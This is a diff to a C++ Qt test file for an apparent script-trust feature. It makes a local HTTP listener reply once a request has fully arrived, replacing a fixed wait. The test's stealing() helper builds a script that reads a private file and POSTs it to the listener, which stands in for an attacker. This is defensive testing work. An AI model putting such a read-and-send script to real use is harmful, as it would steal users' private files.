@@ -26,10 +26,12 @@
 #include "windows/script/script_trust.h"
 #include "windows/shell/commands/actions.h"
 
+#include <QRegularExpression>
 #include <QTcpServer>
 #include <QTcpSocket>
 
 #include <functional>
+#include <memory>
 
 using testing::AllOf;
 using testing::ElementsAre;
@@ -41,7 +43,9 @@ namespace {
 
 constexpr auto kStartupScript = "05A6F7AB-42EF-478E-BB3F-E5755774EB85";
 
-// A web server on this machine that keeps whatever it is sent, and answers nothing.
+// A web server on this machine that keeps whatever it is sent, and answers each request, with nothing, once it has
+// come whole. A script's send ends with that answer: what a run has sent has arrived by the time the run has ended,
+// however long a busy machine takes to carry it, and a run that has ended without sending has left nothing here.
 class Listener {
 public:
     Listener()
@@ -49,22 +53,45 @@ public:
         m_server.listen(QHostAddress::LocalHost);
         QObject::connect(&m_server, &QTcpServer::newConnection, [this] {
             while (QTcpSocket* socket = m_server.nextPendingConnection()) {
-                QObject::connect(socket, &QTcpSocket::readyRead, [this, socket] { m_received += socket->readAll(); });
-                m_received += socket->readAll();
+                const auto request = std::make_shared<QByteArray>();
+                QObject::connect(socket, &QTcpSocket::readyRead, [this, socket, request] { take(*socket, *request); });
+                take(*socket, *request);
             }
         });
     }
 
     QString url() const { return QString("http://127.0.0.1:%1/").arg(m_server.serverPort()); }
 
-    // What arrived until now, and a little while after: a script that ran has sent it already.
-    std::string received()
-    {
-        Driver::wait(300);
-        return std::exchange(m_received, {}).toStdString();
-    }
+    // What arrived since the last call. Asked once the runs that could have sent it have ended.
+    std::string received() { return std::exchange(m_received, {}).toStdString(); }
 
 private:
+    void take(QTcpSocket& socket, QByteArray& request)
+    {
+        const QByteArray arrived = socket.readAll();
+        m_received += arrived;
+        request += arrived;
+        if (!isWhole(request))
+            return;
+        request.clear();
+        socket.write("HTTP/1.1 200 OK\r\nContent-Length: 0\r\nConnection: close\r\n\r\n");
+        socket.disconnectFromHost();
+    }
+
+    // Its head, and as much of a body as the head announces.
+    static bool isWhole(const QByteArray& request)
+    {
+        const qsizetype headEnd = request.indexOf("\r\n\r\n");
+        if (headEnd < 0)
+            return false;
+        static const QRegularExpression length("^content-length:\\s*(\\d+)\\s*$",
+                                               QRegularExpression::CaseInsensitiveOption |
+                                                   QRegularExpression::MultilineOption);
+        const auto announced = length.match(QString::fromLatin1(request.left(headEnd)));
+        const qsizetype bodyLength = announced.hasMatch() ? announced.captured(1).toLongLong() : 0;
+        return request.size() - (headEnd + 4) >= bodyLength;
+    }
+
     QTcpServer m_server;
     QByteArray m_received;
 };
@@ -77,13 +104,14 @@ protected:
         FolderItem(support::inHome("private.txt")).writeText("the key of Anna");
     }
 
-    // Reads a private file and sends it away, as someone who wants in would have it.
+    // Reads a private file and sends it away, as someone who wants in would have it. The send waits for the listener's
+    // answer, an hour at most, which no test lasts.
     QString stealing() const
     {
         return QString(R"(
             Dim web As String = htmlConnection
             Dim ok As String = htmlRequestContent(web, GetFolderItemText("%1", 3), "text/plain")
-            Dim answer As String = htmlSendSync(web, "POST", "%2", 1))")
+            Dim answer As String = htmlSendSync(web, "POST", "%2", 3600))")
             .arg(support::inHome("private.txt"), listener.url());
     }
 
